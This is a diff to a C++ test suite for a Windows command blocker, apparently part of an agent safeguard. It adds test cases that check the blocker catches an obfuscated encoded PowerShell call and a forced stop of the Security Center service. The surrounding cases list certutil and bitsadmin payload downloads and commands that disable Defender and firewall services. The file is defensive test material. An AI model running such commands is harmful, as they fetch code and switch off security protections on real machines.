@@ -98,6 +98,7 @@ TEST(HardBlocked, FormsOfTheFiveKindsThatWindowsOffers) {
         {"powershell /enc SQBFAFgAIAAoAE4AZQB3AC0A", "/enc SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"powershell \u2013enc SQBFAFgAIAAoAE4AZQB3AC0A", "\u2013enc SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"pwsh -EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A'", "-EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A"},
+        {"powershell -enc ('SQBFAFgAIAAo' + 'AE4AZQB3AC0A')", "-enc ('SQBFAFgAIAAoAE4AZQB3AC0A"},
         {"certutil -urlcache -f http://example.com/a.txt a.txt", "certutil -urlcache"},
         {"bitsadmin /transfer j http://example.com/a C:\\a", "bitsadmin /transfer"},
         {"Start-BitsTransfer -Source http://example.com/a.exe -Destination C:\\tmp\\a.exe; "
@@ -152,6 +153,8 @@ TEST(HardBlocked, ServiceWildcardsThatTakeInAProtectionService) {
         {"Stop-Service -DisplayName 'Windows Defender Firewall'",
          "Stop-Service -DisplayName 'Windows Defender Firewall'"},
         {"net stop \"Security Center\"", "net stop \"Security Center\""},
+        {"Stop-Service -DisplayName:'Security Center' -Force",
+         "Stop-Service -DisplayName:'Security Center' -Force"},
         {"sc.exe \\\\localhost stop WinDefend", "sc.exe \\\\localhost stop WinDefend"},
         {"Set-Service WinDefend -StartupType 4", "Set-Service WinDefend -StartupType 4"},
         {"Set-Service -Name mpssvc -st:'3'", "Set-Service -Name mpssvc -st:'3"},
